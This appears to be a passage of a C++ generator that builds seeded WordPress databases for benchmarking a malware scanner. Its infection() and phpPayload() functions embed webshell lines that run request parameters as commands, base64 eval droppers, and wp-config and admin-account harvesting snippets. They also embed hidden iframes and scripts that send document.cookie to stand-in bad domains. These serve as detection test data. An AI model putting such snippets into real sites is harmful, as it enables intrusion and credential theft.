// Writes a seeded database for the benchmark: schema.sql, one tab-separated file per table in
// the format LOAD DATA INFILE reads by default, load.sql that loads them, and manifest.txt.
//
//   gen_dataset -out DIR [-shape wordpress|mass|images|dense|multisite] [-size-mb N] [-rows N]
//               [-sites N] [-seed S] [-db NAME]
//
// The same arguments give the same bytes on every run. The shapes:
//   wordpress  a whole WordPress site of -size-mb MB of value text (10^6 bytes): about 0.1% of
//              the text values carry an injected malware shape, a few values are 1 to 20 MB
//              long, one table holds adversarial near-misses for the matcher
//   mass       -rows short posts (default 3,000,000), each with one injected script tag
//   images     -rows posts (default 300), each with one pasted 3 MB data-URI image
//   dense      -rows code snippets (default 16,000) of about 64 KB of PHP or HTML, dense with
//              matches and near-misses
//   multisite  a WordPress network of -sites small sites (default 2,000) in one schema: ten
//              tables each (wp_posts for the first, wp_2_posts, wp_3_posts, ... for the others)
//              and the network's eight, 20,008 tables by default, with a few findings
// -db names the schema (default wpbench).

#include <sys/stat.h>
#include <unistd.h>

#include <array>
#include <cerrno>
#include <cstdint>
#include <cstdio>
#include <cstdlib>
#include <cstring>
#include <span>
#include <string>
#include <string_view>
#include <vector>

namespace {

// splitmix64: small, fast and the same on every platform (the standard distributions are not).
class Rng {
 public:
  // The seed is multiplied first and then xored with the stream number plus one, so even with seed
  // 0 the streams start from different states. The generators use streams 1 to 11, 20 to 22, 30
  // and 100 plus the blog number; an added draw in one stream leaves the sequences of the others
  // alone.
  Rng(uint64_t seed, uint64_t stream) : state_(seed * 0x9E3779B97F4A7C15ULL ^ (stream + 1)) {
    for (int i = 0; i < 4; i++) next();
  }
  // The state steps by an odd constant modulo 2^64, so it passes through all 2^64 values before it
  // repeats. The shifts and multiplications scramble a copy in z, not the state. Each draw made by
  // the other methods is one call of this one.
  uint64_t next() {
    uint64_t z = (state_ += 0x9E3779B97F4A7C15ULL);
    z = (z ^ (z >> 30)) * 0xBF58476D1CE4E5B9ULL;
    z = (z ^ (z >> 27)) * 0x94D049BB133111EBULL;
    return z ^ (z >> 31);
  }
  // Uniform in [0, n).
  uint64_t below(uint64_t n) {
    // Takes the high 64 bits of the 128-bit product, which scales the draw to n without a modulo
    // or a retry loop. With n = 100 a draw of 2^63 gives 50 and the largest draw gives 99. n = 0
    // gives 0.
    return static_cast<uint64_t>((static_cast<unsigned __int128>(next()) * n) >> 64);
  }
  // Uniform in [lo, hi].
  int64_t range(int64_t lo, int64_t hi) { return lo + static_cast<int64_t>(below(hi - lo + 1)); }
  // Odds are in parts per million: 1000 is one in a thousand, 300000 is 30%. One draw is used
  // whether the answer is yes or no.
  bool chance(uint64_t perMillion) { return below(1000000) < perMillion; }
  // Needs a non-empty span, since below(0) returns 0 and items[0] would not exist. The reference
  // points into the caller's array, not into the temporary span; the tables passed here are
  // constexpr with static storage, so it stays valid.
  template <typename T>
  const T& pick(std::span<const T> items) {
    return items[below(items.size())];
  }

 private:
  // The whole state of the generator. Functions take an Rng by reference, because a copy would
  // repeat the same draws in two places.
  uint64_t state_;
};

// Names the span type for pick. Template deduction does not look through the conversion from
// std::array to std::span, so pick(kEnglish) would not compile while pick(all(kEnglish)) does.
template <typename T, size_t N>
std::span<const T> all(const std::array<T, N>& a) {
  return std::span<const T>(a.data(), N);
}

// The declared size has to match the number of entries: a shorter list would end in empty
// string_views, which pick would hand out as empty words. "morning" stands twice and so comes up
// twice as often. Words like "medieval", "systems" and "scripture" contain shorter words that the
// pattern tables further down are built around, so ordinary prose holds them too.
constexpr std::array<std::string_view, 160> kEnglish = {
    "the",      "of",        "and",       "to",       "in",        "is",        "you",
    "that",     "it",        "for",       "was",      "on",        "are",       "with",
    "as",       "this",      "be",        "at",       "have",      "from",      "or",
    "one",      "had",       "by",        "word",     "but",       "not",       "what",
    "all",      "were",      "we",        "when",     "your",      "can",       "said",
    "there",    "use",       "an",        "each",     "which",     "she",       "do",
    "how",      "their",     "if",        "will",     "up",        "other",     "about",
    "out",      "many",      "then",      "them",     "these",     "so",        "some",
    "her",      "would",     "make",      "like",     "him",       "into",      "time",
    "has",      "look",      "two",       "more",     "write",     "go",        "see",
    "number",   "no",        "way",       "could",    "people",    "my",        "than",
    "first",    "water",     "been",      "call",     "who",       "oil",       "its",
    "now",      "find",      "long",      "down",     "day",       "did",       "get",
    "come",     "made",      "may",       "part",     "garden",    "recipe",    "travel",
    "review",   "product",   "customer",  "shipping", "summer",    "winter",    "coffee",
    "chicken",  "weekend",   "photo",     "gallery",  "event",     "community", "update",
    "plugin",   "theme",     "website",   "business", "service",   "quality",   "price",
    "beautiful", "delicious", "important", "simple",  "favorite",  "morning",   "evening",
    "family",   "children",  "school",    "music",    "festival",  "mountain",  "river",
    "city",     "market",    "kitchen",   "bread",    "season",    "project",   "design",
    "support",  "question",  "answer",    "friends",  "holiday",   "history",   "science",
    "health",   "running",   "morning",   "evaluation", "system",  "systems",   "executive",
    "assertive", "medieval", "shell",     "hacker",   "script",    "scripture"};

// Umlauts and ß take two bytes each in UTF-8, so "für" has 3 characters and 4 bytes. This matters
// wherever a length is written out, as in appendSerializedString.
constexpr std::array<std::string_view, 40> kGerman = {
    "und",      "der",        "die",      "das",     "für",     "über",     "schön",
    "Straße",   "größer",     "Mädchen",  "Äpfel",   "Öffnung", "Übung",    "heißt",
    "Käse",     "müssen",     "können",   "Frühling", "Grüße",  "Bücher",   "Tür",
    "natürlich", "Gemütlichkeit", "Brötchen", "Küche", "Rezept", "Garten",  "Wetter",
    "Sonntag",  "Familie",    "Urlaub",   "Reise",   "Bahnhof", "Kaffee",   "Kuchen",
    "Stadt",    "Wald",       "Fluss",    "Berg",    "Blumen"};

constexpr std::array<std::string_view, 40> kRussian = {
    "и",        "в",          "не",       "на",       "что",      "привет",   "мир",
    "город",    "время",      "человек",  "работа",   "жизнь",    "день",     "рука",
    "слово",    "место",      "лицо",     "друг",     "глаз",     "вопрос",   "дом",
    "сторона",  "страна",     "система",  "голова",   "дело",     "история",  "сегодня",
    "рецепт",   "кухня",      "погода",   "лето",     "зима",     "семья",    "дети",
    "школа",    "музыка",     "праздник", "река",     "гора"};

// Three bytes per character. appendSentence puts no spaces between these, so a Japanese sentence
// is one unbroken run of multi-byte characters.
constexpr std::array<std::string_view, 30> kJapanese = {
    "今日は",   "とても",     "良い",     "天気",     "です",     "日本語",   "の",
    "ブログ",   "記事",       "を",       "書きました", "写真",   "旅行",     "料理",
    "レシピ",   "東京",       "京都",     "春",       "夏",       "秋",       "冬",
    "ありがとう", "ございます", "美味しい", "カフェ",   "猫",       "犬",       "友達",
    "家族",     "音楽"};

// Characters of different widths: © takes two bytes, € three and 😀 four. The four-byte ones need
// utf8mb4, which schemaHead sets for the database.
constexpr std::array<std::string_view, 12> kEmoji = {"😀", "🎉", "👍", "❤️", "🌸", "☕",
                                                      "—",  "…",  "“",  "”",  "€",  "©"};

constexpr std::array<std::string_view, 16> kDomains = {
    "example.org",     "myblog.example", "shop.example",   "cdn.example.net",
    "news.example",    "photos.example", "recipes.example", "travel.example.com",
    "static.example",  "img.example.net", "forum.example",  "wiki.example",
    "gallery.example", "events.example", "music.example",  "school.example"};

constexpr std::array<std::string_view, 12> kBadDomains = {
    "cdn-jquery.example.ru", "stat-counter.example.top", "traffic.example.su",
    "js-update.example.cn",  "api-metrics.example.xyz",  "wp-cache.example.click",
    "redirect.example.tk",   "adserv.example.pw",        "ssl-check.example.gq",
    "fonts-g.example.ml",    "bit-ly.example.cf",        "update-wp.example.ga"};

enum class Lang { kEnglish, kGerman, kRussian, kJapanese };

// Gives 82% English, 8% German, 6% Russian and 4% Japanese: 82 is the first German value and 96
// the first Japanese one. Callers that want one language through a whole value keep the result;
// others call again for each sentence.
Lang pickLang(Rng& rng) {
  uint64_t r = rng.below(100);
  if (r < 82) return Lang::kEnglish;
  if (r < 90) return Lang::kGerman;
  if (r < 96) return Lang::kRussian;
  return Lang::kJapanese;
}

void appendWord(Rng& rng, Lang lang, std::string& out) {
  switch (lang) {
    case Lang::kEnglish:
      out += rng.pick(all(kEnglish));
      break;
    case Lang::kGerman:
      // About three words in ten come from the English list, so German text is mixed. The chance
      // is an extra draw that the other languages do not make.
      out += rng.chance(300000) ? rng.pick(all(kEnglish)) : rng.pick(all(kGerman));
      break;
    case Lang::kRussian:
      out += rng.pick(all(kRussian));
      break;
    case Lang::kJapanese:
      out += rng.pick(all(kJapanese));
      break;
  }
}

void appendSentence(Rng& rng, Lang lang, std::string& out) {
  int n = static_cast<int>(rng.range(5, 18));
  // out usually holds earlier text, so the start of this sentence is remembered for the capital
  // letter below.
  size_t start = out.size();
  for (int i = 0; i < n; i++) {
    if (i > 0 && lang != Lang::kJapanese) out += ' ';
    appendWord(rng, lang, out);
    // The test on i keeps a comma from landing right before the full stop. The other words get one
    // about 6% of the time.
    if (i + 1 < n && lang != Lang::kJapanese && rng.chance(60000)) out += ',';
  }
  // Subtracting 32 turns ASCII a to z into A to Z. The first byte of a multi-byte character is
  // outside that range, so "über" and Cyrillic words keep their bytes. out[start] exists, since at
  // least five non-empty words were added.
  if (out[start] >= 'a' && out[start] <= 'z') out[start] = static_cast<char>(out[start] - 32);
  if (rng.chance(15000)) out += rng.pick(all(kEmoji));
  // The space after the full stop lets callers append sentences one after another without a
  // separator; the Japanese full stop needs none.
  out += lang == Lang::kJapanese ? "。" : ". ";
}

// The result is ASCII without spaces or quotes, so it can go into a URL or a serialized key as it
// is. Nothing makes it unique; genTerms, which wants that, adds the term's id.
void appendSlug(Rng& rng, std::string& out, int minWords, int maxWords) {
  int n = static_cast<int>(rng.range(minWords, maxWords));
  for (int i = 0; i < n; i++) {
    if (i > 0) out += '-';
    out += rng.pick(all(kEnglish));
  }
}

void appendNumber(uint64_t n, std::string& out) { out += std::to_string(n); }

void appendUrl(Rng& rng, std::string& out) {
  out += "https://";
  out += rng.pick(all(kDomains));
  out += '/';
  appendNumber(rng.range(2012, 2024), out);
  out += '/';
  char month[4];
  snprintf(month, sizeof month, "%02d", static_cast<int>(rng.range(1, 12)));
  out += month;
  out += '/';
  appendSlug(rng, out, 2, 6);
  out += '/';
}

// The fixed "/wp-content/uploads/" part is relied on by genPostmeta, which cuts the URL after
// "/uploads/" to get the stored file path.
void appendImageUrl(Rng& rng, std::string& out) {
  out += "https://";
  out += rng.pick(all(kDomains));
  out += "/wp-content/uploads/";
  appendNumber(rng.range(2012, 2024), out);
  char month[8];
  snprintf(month, sizeof month, "/%02d/", static_cast<int>(rng.range(1, 12)));
  out += month;
  out += rng.chance(500000) ? "IMG_" : "photo-";
  appendNumber(rng.range(1000, 99999), out);
  out += rng.chance(500000) ? "-1024x768.jpg" : "-scaled.jpeg";
}

// Days since 1970-01-01 to a civil date (proleptic Gregorian).
void civilFromDays(int64_t z, int& y, int& m, int& d) {
  // Moves day 0 back to 1 March of year 0, so that a leap day comes last in its year and needs no
  // special case. 1970-01-01 becomes 719468.
  z += 719468;
  // An era is 400 years or 146097 days. The subtraction for negative z makes the division round
  // down instead of toward zero. For 719468 the era is 4 and doe, the day within it, is 135080.
  int64_t era = (z >= 0 ? z : z - 146096) / 146097;
  int64_t doe = z - era * 146097;
  // Takes out the leap days before dividing by 365: one per four years, but not for the centuries,
  // and again for the last day of the era. 135080 - 92 + 3 - 0 = 134991, which gives year 369 of
  // the era.
  int64_t yoe = (doe - doe / 1460 + doe / 36524 - doe / 146096) / 365;
  // The day of the year counted from 1 March, 0 to 365. In the example 135080 - (134685 + 92 - 3)
  // = 306.
  int64_t doy = doe - (365 * yoe + yoe / 4 - yoe / 100);
  // From March on, month lengths repeat as 31, 30, 31, 30, 31, which is 153 days in five months,
  // so a linear formula finds the month: (5 * 306 + 2) / 153 = 10, January when March is 0. The
  // next line takes off the month's first day, also 306, and gives day 1.
  int64_t mp = (5 * doy + 2) / 153;
  d = static_cast<int>(doy - (153 * mp + 2) / 5 + 1);
  // Months 0 to 9 become March to December, 10 and 11 become January and February.
  m = static_cast<int>(mp < 10 ? mp + 3 : mp - 9);
  // January and February belong to the calendar year after the one that began in March, hence the
  // added m <= 2: 369 + 1600 + 1 = 1970.
  y = static_cast<int>(yoe + era * 400 + (m <= 2));
}

// Formats seconds since 1970 as a UTC datetime without the C library's time zone handling, so the
// machine's settings do not change the output. 1700000000 is day 19675 and second 80000, which
// gives "2023-11-14 22:13:20". epoch must not be negative, since / and % round toward zero.
std::string dateTime(int64_t epoch) {
  int y, m, d;
  civilFromDays(epoch / 86400, y, m, d);
  int64_t s = epoch % 86400;
  char buf[32];
  snprintf(buf, sizeof buf, "%04d-%02d-%02d %02d:%02d:%02d", y, m, d, static_cast<int>(s / 3600),
           static_cast<int>(s / 60 % 60), static_cast<int>(s % 60));
  return buf;
}

// The upper bound is 2024-12-31 00:00:00. Callers take off an hour or add up to a year, so some
// written dates fall in the last hour of 2011 or in 2025.
int64_t randomEpoch(Rng& rng) { return rng.range(1325376000, 1735603200); }  // 2012..2024

// The standard alphabet in value order. Valid indexes are 0 to 63, as the array also holds a
// closing zero byte. adversarialBody draws from it directly for runs that need not decode to
// anything.
constexpr char kB64[] = "ABCDEFGHIJKLMNOPQRSTUVWXYZabcdefghijklmnopqrstuvwxyz0123456789+/";

// Standard base64 with padding and no line breaks: n bytes become 4 * ceil(n / 3) characters, so
// 2250000 bytes give a run of 3000000.
void appendBase64(std::string_view in, std::string& out) {
  size_t i = 0;
  for (; i + 3 <= in.size(); i += 3) {
    // The casts come first because char may be signed: a byte of 0x80 or more would otherwise
    // widen to a negative number and spill into its neighbours' bits. "<?p" packs to 0x3C3F70 and
    // comes out as "PD9w".
    uint32_t v = (uint8_t(in[i]) << 16) | (uint8_t(in[i + 1]) << 8) | uint8_t(in[i + 2]);
    out += kB64[v >> 18];
    out += kB64[(v >> 12) & 63];
    out += kB64[(v >> 6) & 63];
    out += kB64[v & 63];
  }
  // One byte left over fills two characters, completed by zero bits and "==", as "M" becomes
  // "TQ==". Two left over give three characters and one "=", as "Ma" becomes "TWE=". Nothing is
  // added when the length divides by three.
  if (in.size() - i == 1) {
    uint32_t v = uint8_t(in[i]) << 16;
    out += kB64[v >> 18];
    out += kB64[(v >> 12) & 63];
    out += "==";
  } else if (in.size() - i == 2) {
    uint32_t v = (uint8_t(in[i]) << 16) | (uint8_t(in[i + 1]) << 8);
    out += kB64[v >> 18];
    out += kB64[(v >> 12) & 63];
    out += kB64[(v >> 6) & 63];
    out += '=';
  }
}

// One draw per byte, so an image of 3 MB costs about 2.25 million draws. The bytes are in general
// not valid UTF-8; callers encode them as base64 or write them to a binary column.
void appendRandomBytes(Rng& rng, size_t n, std::string& out) {
  for (size_t i = 0; i < n; i++) out += static_cast<char>(rng.below(256));
}

void appendHex(Rng& rng, size_t n, std::string& out) {
  static constexpr char kHex[] = "0123456789abcdef";
  for (size_t i = 0; i < n; i++) out += kHex[rng.below(16)];
}

// PHP that droppers hide behind base64: plausible shell code, padded to about n bytes.
std::string phpPayload(Rng& rng, size_t n) {
  static constexpr std::array<std::string_view, 8> kLines = {
      "if(isset($_POST[\"pass\"])&&md5($_POST[\"pass\"])==\"",
      "$c=curl_init();curl_setopt($c,CURLOPT_URL,\"http://",
      "@file_put_contents($_SERVER[\"DOCUMENT_ROOT\"].\"/wp-includes/class-wp-cache.php\",$d);",
      "foreach(glob(\"../*/wp-config.php\") as $f){$s.=file_get_contents($f);}",
      "echo \"<form method=post><input name=cmd><input type=submit></form>\";",
      "$u=\"admin\".rand(100,999);wp_create_user($u,$p,$u.\"@example.com\");",
      "header(\"Location: http://",
      "if(!function_exists(\"wp_cache_update\")){function wp_cache_update($a){return $a;}}"};
  std::string code = "<?php ";
  // Stops after the line that passes n, so the result may be longer by part of a line. The joined
  // lines need not be valid PHP, as the text is only encoded and stored as test data.
  while (code.size() < n) {
    code += rng.pick(all(kLines));
    appendHex(rng, 32, code);
    code += "\");\n";
  }
  return code;
}

// One injected malware shape, as seen in cleaned-up sites.
std::string infection(Rng& rng) {
  std::string s;
  // Drawn before the kind is chosen, so it uses a draw even for the kinds that leave it out.
  std::string_view bad = rng.pick(all(kBadDomains));
  // Sixteen kinds with equal odds: 0 to 14 have a case and 15 falls to default. A further case
  // also needs a higher bound here, and that changes the data a given seed produces.
  switch (rng.below(16)) {
    case 0:
      s = "<?php eval(base64_decode(\"";
      appendBase64(phpPayload(rng, rng.range(200, 3000)), s);
      s += "\")); ?>";
      break;
    case 1: {
      s = "<?php @eval(gzinflate(str_rot13(base64_decode('";
      std::string raw;
      // These bytes are random and not compressed, so the text has the nested calls of such code
      // but decodes to noise.
      appendRandomBytes(rng, rng.range(200, 2000), raw);
      appendBase64(raw, s);
      s += "')))); ?>";
      break;
    }
    case 2: {
      s = "<div style=\"display:none\">";
      std::string raw;
      appendRandomBytes(rng, rng.range(300, 6000), raw);
      if (rng.chance(300000)) {
        // Wrapped at 76 columns like MIME: no single run is long enough to match.
        std::string b;
        appendBase64(raw, b);
        // append(b, i, 76) stops at the end of b, so the last line may be shorter. CR and LF go
        // into the value as they are; TsvFile::field escapes them later.
        for (size_t i = 0; i < b.size(); i += 76) {
          s.append(b, i, 76);
          s += "\r\n";
        }
      } else {
        appendBase64(raw, s);
      }
      s += "</div>";
      break;
    }
    case 3:
      s = "<iframe src=\"http://";
      s += bad;
      s += "/in.php?id=";
      appendNumber(rng.range(1, 99999), s);
      s += "\" width=\"1\" height=\"1\" style=\"visibility:hidden;position:absolute;left:-1000px\">"
           "</iframe>";
      break;
    case 4:
      s = "<iframe src=http://";
      s += bad;
      s += "/ width=0 height=0 frameborder=0></iframe>";
      break;
    case 5:
      s = "<script type=\"text/javascript\" src=\"https://";
      s += bad;
      s += "/js/jquery.min.js?ver=";
      appendNumber(rng.range(1, 9), s);
      s += ".";
      appendNumber(rng.range(0, 20), s);
      s += "\"></script>";
      break;
    case 6: {
      s = "<script>var _0x";
      appendHex(rng, 4, s);
      s += "=[\"";
      std::string_view url = "https://";
      // Writes each character as a backslash, an x and two hex digits: "h" becomes the four
      // characters \x68. Neither the scheme nor the host can then be read in the stored text.
      for (char c : url) {
        char buf[8];
        snprintf(buf, sizeof buf, "\\x%02x", static_cast<unsigned char>(c));
        s += buf;
      }
      for (char c : bad) {
        char buf[8];
        snprintf(buf, sizeof buf, "\\x%02x", static_cast<unsigned char>(c));
        s += buf;
      }
      s += "\"];document.write(unescape('%3Cscript src=' + _0x[0] + '%3E%3C/script%3E'));"
           "</script>";
      break;
    }
    case 7:
      s = "<script>eval(String.fromCharCode(";
      // Forty random codes from the printable ASCII range, so the list has the form of an encoded
      // script without encoding one.
      for (int i = 0; i < 40; i++) {
        if (i) s += ',';
        appendNumber(rng.range(32, 126), s);
      }
      s += "))</script>";
      break;
    case 8:
      s = "<a href=\"javascript:window.location='http://";
      s += bad;
      s += "/?r='+document.cookie\">Click here</a>";
      break;
    case 9:
      s = rng.chance(500000) ? "<img src=\"x\" onerror=\"this.src='//" : "<svg onload=\"fetch('//";
      s += bad;
      s += "/p.gif?c='+document.cookie)\">";
      break;
    case 10:
      s = "<?php if(isset($_POST['k'])){@$_POST['k']($_POST['c']);} ?>";
      // Replaces the text of the line above half of the time. Both forms call a function whose
      // name comes from the request.
      if (rng.chance(500000)) s = "<?php @$_REQUEST[\"x\"]($_REQUEST[\"y\"]); ?>";
      break;
    case 11: {
      s = "<?php $f=\"";
      for (char c : std::string_view("base64_decode")) {
        char buf[8];
        snprintf(buf, sizeof buf, "\\x%02x", static_cast<unsigned char>(c));
        s += buf;
      }
      s += "\"; $g=$f($_COOKIE['d']); ?>";
      break;
    }
    case 12: {
      static constexpr std::array<std::string_view, 5> kShells = {
          "/* WSO 4.2.5 webshell */", "<?php /* b374k shell 3.2 */ ?>",
          "/* c99 modified by h4ck3r */", "/* r57shell.php */", "/* Backdoor by anon */"};
      s = rng.pick(all(kShells));
      break;
    }
    case 13:
      s = "<?php error_reporting(0); @ini_set('display_errors',0); "
          "if(isset($_GET['cmd'])){system($_GET['cmd']);} ?>";
      break;
    case 14:
      s = "<?php $f=create_function('',base64_decode('";
      appendBase64(phpPayload(rng, rng.range(60, 140)), s);
      s += "')); $f(); @assert($_POST['p']); ?>";
      break;
    default:
      s = "<?php if(!empty($_GET['c'])){passthru($_GET['c']);echo shell_exec($_GET['e']);} ?>";
      break;
  }
  return s;
}

// These two counters cover the whole run and end up in the manifest's last line. maybeInfect
// raises them for the values passed to it; genMass, genImages and genDense do their own counting.
// The values of genBigValues and genAdversarial are not counted.
uint64_t gTextValues = 0;
uint64_t gInfected = 0;

// Counts a content value and, for about one in a thousand, puts a malware shape into it: in
// the middle of long text (on a character boundary), in place of short values.
void maybeInfect(Rng& rng, std::string& value) {
  // Counted before the draw, so the total covers each value offered, empty ones included.
  gTextValues++;
  // A value that passes this test takes many more draws from the same Rng, so one value more or
  // less in a generator shifts the content that follows in its table.
  if (!rng.chance(1000)) return;
  gInfected++;
  std::string bad = infection(rng);
  // A value under 64 bytes, even an empty one, is replaced outright. No column limit is looked at,
  // so the value must be meant for a text column wide enough for what infection() returns.
  if (value.size() < 64) {
    value = bad;
    return;
  }
  // A random byte position may fall inside a character. The loop below steps over continuation
  // bytes (10xxxxxx): with "ü" stored as C3 BC, a position on BC moves past it. It may end at
  // value.size(), where insert appends. A split character would leave invalid UTF-8 in a file
  // loaded as utf8mb4.
  size_t pos = rng.below(value.size());
  while (pos < value.size() && (static_cast<unsigned char>(value[pos]) & 0xC0) == 0x80) pos++;
  value.insert(pos, bad);
}

// One table's tab-separated file: \t between fields, \n after a row, \N for NULL and the
// backslash escapes that LOAD DATA undoes.
class TsvFile {
 public:
  // The mode truncates, so a rerun into the same directory replaces the file, and it keeps bytes
  // as they are. A failure ends the program, so callers need not test the object.
  explicit TsvFile(const std::string& path) : path_(path) {
    f_ = fopen(path.c_str(), "wb");
    if (!f_) {
      fprintf(stderr, "gen_dataset: %s: %s\n", path.c_str(), strerror(errno));
      exit(1);
    }
    buf_.reserve(1 << 20);
  }
  // A file is complete only once its object is gone, so the generators' scopes decide when that
  // is. fclose is checked because stdio may hold data back and report a full disk only at this
  // point.
  ~TsvFile() {
    flush();
    if (fclose(f_) != 0) {
      fprintf(stderr, "gen_dataset: %s: %s\n", path_.c_str(), strerror(errno));
      exit(1);
    }
  }
  // Two objects sharing one f_ would both close it.
  TsvFile(const TsvFile&) = delete;
  TsvFile& operator=(const TsvFile&) = delete;

  // bytes_ grows by the raw length, before escaping and without separators: a tab inside a value
  // counts as one byte but takes two in the file. Budgets and the manifest therefore measure value
  // text, not file size.
  void field(std::string_view v) {
    sep();
    bytes_ += v.size();
    for (char c : v) {
      // The backslash has to be escaped along with the separators: left alone, a value with \N or
      // \x68 in it would be changed by LOAD DATA. A zero byte is handled too, as v carries its
      // length. Other bytes pass through unchanged, even invalid UTF-8.
      switch (c) {
        case '\\': buf_ += "\\\\"; break;
        case '\t': buf_ += "\\t"; break;
        case '\n': buf_ += "\\n"; break;
        case '\r': buf_ += "\\r"; break;
        case '\0': buf_ += "\\0"; break;
        default: buf_ += c;
      }
    }
    // Tested once per value and not per byte, so a value of 20 MB is buffered whole before it is
    // written.
    if (buf_.size() >= (1 << 20)) flush();
  }
  // Integer arguments land here, a literal 0 included, because an integer conversion is preferred
  // to building a string_view. Signed arguments must not be negative, as they would wrap. The
  // buffer size is not tested: the text waits for the next string field or the destructor.
  void field(uint64_t n) {
    std::string s = std::to_string(n);
    sep();
    bytes_ += s.size();
    buf_ += s;
  }
  // The \N is written unescaped, which LOAD DATA reads as NULL. A value that really consists of a
  // backslash and N leaves field() as \\N and stays text. Nothing is added to bytes_.
  void null() {
    sep();
    buf_ += "\\N";
  }
  // Nothing compares the fields of a row with the table, so the caller must write every column in
  // the order of its CREATE TABLE; load.sql gives no column list.
  void endRow() {
    buf_ += '\n';
    first_ = true;
    rows_++;
  }
  uint64_t bytes() const { return bytes_; }
  uint64_t rows() const { return rows_; }

 private:
  // The tab goes before a field and not after it, so a row has no trailing tab, which would read
  // as one more column.
  void sep() {
    if (!first_) buf_ += '\t';
    first_ = false;
  }
  // An empty buffer needs no write, and a short write ends the program. clear() normally keeps the
  // capacity, so the same memory serves the next megabyte.
  void flush() {
    if (!buf_.empty() && fwrite(buf_.data(), 1, buf_.size(), f_) != buf_.size()) {
      fprintf(stderr, "gen_dataset: %s: %s\n", path_.c_str(), strerror(errno));
      exit(1);
    }
    buf_.clear();
  }

  // Kept for the error messages of flush() and the destructor.
  std::string path_;
  FILE* f_;
  std::string buf_;
  bool first_ = true;
  uint64_t bytes_ = 0;
  uint64_t rows_ = 0;
};

struct TableStats {
  std::string name;
  uint64_t rows;
  uint64_t bytes;
};

// Holds the manifest's lines in the order in which the tables were recorded. For the sites of a
// multisite, recordKind adds to an existing entry instead of making a new one.
std::vector<TableStats> gStats;

// Copies the counters, so it has to come after the last endRow() and while f still exists. The
// file need not be flushed yet.
void record(std::string_view name, const TsvFile& f) {
  gStats.push_back({std::string(name), f.rows(), f.bytes()});
}

// Gutenberg-style or classic HTML of about targetLen bytes.
std::string postContent(Rng& rng, size_t targetLen) {
  // The language and the choice of block comments, made for 60% of texts, hold for the whole text.
  // The loop then adds elements until the target is reached, so the result overshoots by up to one
  // element; a target of 0 gives an empty string.
  Lang lang = pickLang(rng);
  bool blocks = rng.chance(600000);
  std::string out;
  out.reserve(targetLen + 512);
  while (out.size() < targetLen) {
    // Out of 100: paragraph 68, heading 8, image 8, list 8, quote 3, gallery shortcode 3, video
    // embed 2. The last three kinds do not look at blocks.
    uint64_t kind = rng.below(100);
    if (kind < 68) {
      if (blocks) out += "<!-- wp:paragraph -->\n";
      out += "<p>";
      int n = static_cast<int>(rng.range(1, 6));
      for (int i = 0; i < n; i++) {
        // Within a paragraph 8% of the sentences are links, 6% bold and 4% italic; the rest are
        // plain.
        uint64_t inl = rng.below(100);
        if (inl < 8) {
          out += "<a href=\"";
          appendUrl(rng, out);
          out += "\">";
          appendSentence(rng, lang, out);
          out += "</a> ";
        } else if (inl < 14) {
          out += "<strong>";
          appendSentence(rng, lang, out);
          out += "</strong> ";
        } else if (inl < 18) {
          out += "<em>";
          appendSentence(rng, lang, out);
          out += "</em> ";
        } else {
          appendSentence(rng, lang, out);
        }
      }
      out += "</p>\n";
      if (blocks) out += "<!-- /wp:paragraph -->\n";
      out += '\n';
    } else if (kind < 76) {
      int level = static_cast<int>(rng.range(2, 4));
      if (blocks) out += level == 2 ? "<!-- wp:heading -->\n" : "<!-- wp:heading {\"level\":3} -->\n";
      out += "<h" + std::to_string(level) + " class=\"wp-block-heading\">";
      appendSentence(rng, lang, out);
      out += "</h" + std::to_string(level) + ">\n";
      if (blocks) out += "<!-- /wp:heading -->\n";
      out += '\n';
    } else if (kind < 84) {
      // Drawn once and kept, because the block comment and the wp-image class have to name the
      // same attachment.
      std::string id = std::to_string(rng.range(10, 90000));
      if (blocks) {
        out += "<!-- wp:image {\"id\":" + id + ",\"sizeSlug\":\"large\",\"linkDestination\":\"none\"} -->\n";
      }
      out += "<figure class=\"wp-block-image size-large\"><img src=\"";
      appendImageUrl(rng, out);
      out += "\" alt=\"";
      appendWord(rng, lang, out);
      out += "\" class=\"wp-image-" + id + "\"/><figcaption>";
      appendSentence(rng, lang, out);
      out += "</figcaption></figure>\n";
      if (blocks) out += "<!-- /wp:image -->\n";
      out += '\n';
    } else if (kind < 92) {
      if (blocks) out += "<!-- wp:list -->\n";
      out += "<ul>";
      int n = static_cast<int>(rng.range(2, 8));
      for (int i = 0; i < n; i++) {
        out += "<li>";
        appendSentence(rng, lang, out);
        out += "</li>";
      }
      out += "</ul>\n";
      if (blocks) out += "<!-- /wp:list -->\n";
      out += '\n';
    } else if (kind < 95) {
      out += "<blockquote class=\"wp-block-quote\"><p>";
      appendSentence(rng, lang, out);
      out += "</p><cite>";
      appendWord(rng, lang, out);
      out += "</cite></blockquote>\n\n";
    } else if (kind < 98) {
      out += "[gallery ids=\"";
      int n = static_cast<int>(rng.range(3, 12));
      for (int i = 0; i < n; i++) {
        if (i) out += ',';
        appendNumber(rng.range(10, 90000), out);
      }
      out += "\" columns=\"3\" link=\"file\"]\n\n";
    } else {
      out += "<!-- wp:embed {\"url\":\"https://www.youtube.com/watch?v=";
      appendHex(rng, 11, out);
      out += "\",\"type\":\"video\",\"providerNameSlug\":\"youtube\"} -->\n<figure "
             "class=\"wp-block-embed is-type-video\"><div class=\"wp-block-embed__wrapper\">\n"
             "https://www.youtube.com/watch?v=";
      appendHex(rng, 11, out);
      out += "\n</div></figure>\n<!-- /wp:embed -->\n\n";
    }
  }
  return out;
}

// 40% of posts have 500 to 3000 bytes, 35% up to 8000, 18% up to 20000, 6% up to 60000 and 1% up
// to 200000. The mean is about 8.8 KB, and the longest 1% alone contributes 1.3 KB of it.
size_t postLength(Rng& rng) {
  uint64_t r = rng.below(100);
  if (r < 40) return rng.range(500, 3000);
  if (r < 75) return rng.range(3000, 8000);
  if (r < 93) return rng.range(8000, 20000);
  if (r < 99) return rng.range(20000, 60000);
  return rng.range(60000, 200000);
}

// None of these ends in an underscore and a number, so the suffix that appendSerialized adds
// cannot turn one key into another.
constexpr std::array<std::string_view, 40> kSerialKeys = {
    "title",   "text",     "filter",   "visual",      "count",   "dropdown", "number",
    "show_date", "url",    "width",    "height",      "file",    "sizes",    "thumbnail",
    "medium",  "mime-type", "image_meta", "aperture", "credit",  "camera",   "caption",
    "created_timestamp", "copyright", "focal_length", "iso", "shutter_speed", "orientation",
    "keywords", "version", "enabled",  "api_key",     "last_run", "schedule", "args",
    "hook",    "interval", "display",  "position",    "color",   "font_size"};

// PHP gives a string's length in bytes, which is what size() counts: "für" is written as
// s:4:"für";. Because a reader takes exactly that many bytes, quotes inside s need no escaping.
